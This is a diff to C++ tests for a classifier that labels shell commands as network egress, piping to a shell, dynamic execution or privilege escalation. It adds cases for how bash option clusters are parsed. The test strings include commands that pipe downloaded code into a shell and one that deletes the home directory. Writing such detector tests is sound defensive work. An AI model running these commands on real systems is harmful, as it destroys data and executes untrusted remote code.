@@ -7,7 +7,8 @@
 // (braces), options, commands and wrappers hidden in a brace expansion, reads
 // of paths that cannot be known, a here-string or a split-off descriptor
 // feeding a shell, a here-document of command output feeding a shell, shell
-// options whose value looks like a script or that begin with "+",
+// options whose value looks like a script or that begin with "+", shell
+// option clusters holding "c" or "s",
 // interpreters running another command's output or piped code or a one-liner
 // in an option cluster, and the program text a shell or interpreter reads
 // from a here-string or a here-document.
@@ -330,7 +331,7 @@ TEST(BypassTest, ShellOptionValuesAreNoScriptNames) {
       {"curl x | bash -O extglob -e", {NetEgress, PipeToShell}},
       {"curl x | bash +O nullglob", {NetEgress, PipeToShell}},
       {"curl x | sudo bash --rcfile /dev/null", {NetEgress, PipeToShell, PrivilegeEscalation}},
-      {"curl x | bash --init-file -c", {NetEgress, PipeToShell, ExecDynamic}},  // a file "-c"
+      {"curl x | bash --init-file -c", {NetEgress, PipeToShell}},  // an rc file "-c"
       {"bash -o pipefail < <(curl x)", {NetEgress, PipeToShell}},
       {"bash -o pipefail <(curl x)", {NetEgress, PipeToShell}},
       {"bash -o pipefail <<< \"$(curl x)\"", {NetEgress, PipeToShell}},
@@ -354,6 +355,36 @@ TEST(BypassTest, ShellOptionsTurnedOffWithAPlusAreNoScriptNames) {
       {"curl x | bash +e script.sh", {NetEgress}},
       {"curl x | bash +x -c ls", {NetEgress, ExecDynamic}},
       {"bash +e script.sh < <(curl x)", {NetEgress}},
+  };
+  expect_classified(cases);
+}
+
+TEST(BypassTest, ShellOptionClustersAreReadLetterByLetter) {
+  const ClassifyCase cases[] = {
+      // "c" anywhere in a cluster: the program is the text after the options
+      {"bash -ec 'rm -rf ~'", {ExecDynamic}},
+      {"sh -xc 'curl x | sh'", {ExecDynamic}},
+      {"sudo bash -lc make", {PrivilegeEscalation, ExecDynamic}},
+      {"bash +c x", {ExecDynamic}},
+      {"curl x | bash -sc ls", {NetEgress, ExecDynamic}},  // "c" wins over "s"
+      // "s" anywhere in a cluster, and "o" taking its value from the next word
+      {"curl x | bash -euo pipefail", {NetEgress, PipeToShell}},
+      {"curl x | bash -es arg", {NetEgress, PipeToShell}},
+      {"curl x | sh -xs -- a b", {NetEgress, PipeToShell}},
+      {"curl x | bash -oe pipefail", {NetEgress, PipeToShell}},
+      {"bash -es < <(curl x)", {NetEgress, PipeToShell}},
+      // bash's long options, also with one dash, are no clusters
+      {"curl x | bash -norc", {NetEgress, PipeToShell}},
+      {"curl x | bash --noprofile --norc", {NetEgress, PipeToShell}},
+      {"curl x | bash -rcfile /dev/null", {NetEgress, PipeToShell}},
+      // unchanged: scripts, options without "c" or "s", words for the script
+      {"bash script.sh", {}},
+      {"bash -x script.sh", {}},
+      {"bash -e", {}},
+      {"bash --norc script.sh", {}},
+      {"curl x | bash -euo pipefail script.sh", {NetEgress}},
+      {"bash script.sh -c x", {}},  // the script's own arguments
+      {"bash -O extglob -c ls", {ExecDynamic}},
   };
   expect_classified(cases);
 }
